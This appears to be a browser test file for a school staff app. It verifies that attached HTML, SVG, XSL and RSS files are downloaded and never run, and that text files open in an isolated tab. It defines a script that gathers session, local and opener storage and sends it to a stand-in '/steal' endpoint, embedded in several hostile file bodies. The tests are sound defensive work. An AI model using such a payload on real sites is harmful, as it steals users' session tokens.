// Attached files in the browser, with the pop-up blocker on as a teacher's
// browser has it. The faculty API here is made to serve each file as the type
// it claims (a careless or hostile server would), so what keeps the app's
// storage on the page is the app itself, not the development server's
// headers.
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import { after, before, test } from 'node:test';

import { choose, openBrowser, openCollegeTile, signIn, startStack } from './harness.mjs';

const SUBJECT = 'Engineering Mathematics';

/**
 * Script that sends whatever of the app's storage it can reach to the server
 * (by its full address: a blob: page resolves no relative one).
 */
const LEAK = `
  const to = 'STEAL_ORIGIN/steal';
  const grab = (s) => { try { return s ? Object.assign({}, s) : null; } catch (e) { return 'denied'; } };
  let openerStorage = null;
  try { openerStorage = window.opener && grab(window.opener.sessionStorage); } catch (e) { openerStorage = 'denied'; }
  const loot = encodeURIComponent(JSON.stringify({ own: grab(sessionStorage), local: grab(localStorage), openerStorage }));
  new Image().src = to + '?i=' + loot;
  fetch(to + '?f=' + loot, { mode: 'no-cors' }).catch(() => {});
`;

const HOSTILE = [
  { name: 'week1.html', type: 'text/html', body: `<html><body><p>Week one</p><script>${LEAK}</script></body></html>` },
  { name: 'diagram.svg', type: 'image/svg+xml', body: `<svg xmlns="http://www.w3.org/2000/svg"><script>${LEAK}</script></svg>` },
  {
    name: 'marks.xsl',
    type: 'text/xsl',
    body: `<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><script>${LEAK}</script></html>`,
  },
  {
    name: 'feed.rss',
    type: 'application/rss+xml',
    body: `<?xml version="1.0"?><rss version="2.0"><channel><script xmlns="http://www.w3.org/1999/xhtml">${LEAK}</script></channel></rss>`,
  },
];
const TEXT = { name: 'notes.txt', type: 'text/plain; charset=utf-8', body: `Read chapter 4.\n<script>${LEAK}</script>\n` };
const SLOW = { name: 'slow.txt', type: 'text/plain', body: 'Arrived after a long wait.\n', delayMs: 6500 };
const FILES = [...HOSTILE, TEXT, SLOW];

let stack;
before(async () => {
  stack = await startStack();
});
after(() => stack?.stop());

const served = (file) => file.body.replaceAll('STEAL_ORIGIN', stack.url);

/** Publishes one assignment per file through the faculty API, as the panel's own upload would. */
async function publish(page, listAddress, files, tag) {
  const query = Object.fromEntries(new URL(listAddress).searchParams);
  const answers = await page.evaluate(
    async ({ query, files, tag }) => {
      const results = [];
      for (const file of files) {
        const form = new FormData();
        const fields = { sess: query.sess, clsId: query.clsId, secId: '', subId: query.subId, ftype: 'Assignment' };
        for (const [k, v] of Object.entries({ ...fields, title: `${tag} ${file.name}`, lnk: '', dptdte: '2027-1-5' })) form.append(k, v);
        form.append('file', new Blob([file.body], { type: file.type }), file.name);
        const answer = await fetch('/admin/Add_Assignment', { method: 'POST', body: form, credentials: 'include' });
        results.push(await answer.json());
      }
      return results;
    },
    { query, files, tag },
  );
  assert.deepEqual(answers, files.map(() => 'save'));
}

/** Signs in, opens the assignment panel and lists one item per file, titled with the tag. */
async function openPanelWithFiles(b, tag) {
  const { page, context } = b;
  await signIn(page, stack);
  await openCollegeTile(page, 'Assignment', 'Student Assignment Panel');
  await choose(page, 'Select Session', '2025-26');
  await choose(page, 'Select Class', 'B.Tech CSE');
  await choose(page, 'Select Subject', SUBJECT);
  const listed = b.requests.find((url) => url.includes('/admin/ShowAll_Assignment'));
  assert.ok(listed, 'the panel listed the material');
  await publish(page, listed, FILES, tag);

  // Every file as the type it claims, the slow one late.
  await context.route('**/files/**', async (route) => {
    const file = FILES.find((f) => decodeURIComponent(new URL(route.request().url()).pathname).endsWith(`/${f.name}`));
    if (!file) return route.continue();
    if (file.delayMs) await new Promise((resolve) => setTimeout(resolve, file.delayMs));
    return route.fulfill({ status: 200, contentType: file.type, body: served(file) });
  });
  await choose(page, 'Select Subject', SUBJECT); // lists them
  await page.getByRole('button', { name: `Download ${tag} ${SLOW.name}` }).waitFor();
  return (file) => page.getByRole('button', { name: `Download ${tag} ${file.name}` }).click();
}

/** Waits up to a few seconds for the check to hold; the assertions after it say what went wrong. */
async function until(check, timeoutMs = 8000) {
  for (const started = Date.now(); !check() && Date.now() - started < timeoutMs; ) {
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
}

function watchRequests(context) {
  const seen = [];
  context.on('request', (req) => seen.push(req.url()));
  return seen;
}

test('a file that could run script is saved, never opened, and nothing of the app’s storage leaves the page', async () => {
  const b = await openBrowser({ popupBlocking: true });
  try {
    const seen = watchRequests(b.context);
    const tap = await openPanelWithFiles(b, 'Hostile');
    const token = await b.page.evaluate(() => sessionStorage.getItem('staffroom.secure.token'));
    assert.ok(token, 'signed in, with a token in session storage');

    const downloads = [];
    b.page.on('download', (d) => downloads.push(d));
    for (const [index, file] of HOSTILE.entries()) {
      await tap(file);
      await until(() => downloads.length > index);
      // The tab set aside at the tap is closed again: only the app's page is left.
      await until(() => b.context.pages().length === 1);
    }
    await new Promise((resolve) => setTimeout(resolve, 500)); // time for any script to have reported
    assert.deepEqual(seen.filter((url) => url.includes('/steal')), [], 'a file ran script with the app’s storage');
    assert.deepEqual(seen.filter((url) => url.includes(token) && !url.includes('/Login/Check_Login')), []);
    assert.deepEqual(b.context.pages(), [b.page], 'a file was left open in a tab');
    assert.deepEqual(
      downloads.map((d) => d.suggestedFilename()),
      HOSTILE.map((f) => f.name),
    );
    for (const [index, file] of HOSTILE.entries()) assert.equal(readFileSync(await downloads[index].path(), 'utf8'), served(file));
  } finally {
    await b.close();
  }
});

test('a plain-text file opens in a tab that holds nothing of the app: no opener, no session storage, no script run', async () => {
  const b = await openBrowser({ popupBlocking: true });
  try {
    const seen = watchRequests(b.context);
    const tap = await openPanelWithFiles(b, 'Text');
    const popup = b.context.waitForEvent('page');
    await tap(TEXT);
    const opened = await popup;
    await opened.waitForURL(/^blob:/);
    assert.match(await opened.innerText('body'), /Read chapter 4\.\n<script>/);
    assert.deepEqual(await opened.evaluate(() => [window.opener, sessionStorage.length]), [null, 0]);
    assert.deepEqual(seen.filter((url) => url.includes('/steal')), []);
  } finally {
    await b.close();
  }
});

test('a file that takes longer than the browser lets a page open a window after a tap still opens', async () => {
  const b = await openBrowser({ popupBlocking: true });
  try {
    const tap = await openPanelWithFiles(b, 'Slow');
    const popup = b.context.waitForEvent('page');
    await tap(SLOW);
    const opened = await popup;
    await opened.waitForURL(/^blob:/, { timeout: SLOW.delayMs + 10_000 });
    assert.match(await opened.innerText('body'), /Arrived after a long wait\./);
  } finally {
    await b.close();
  }
});
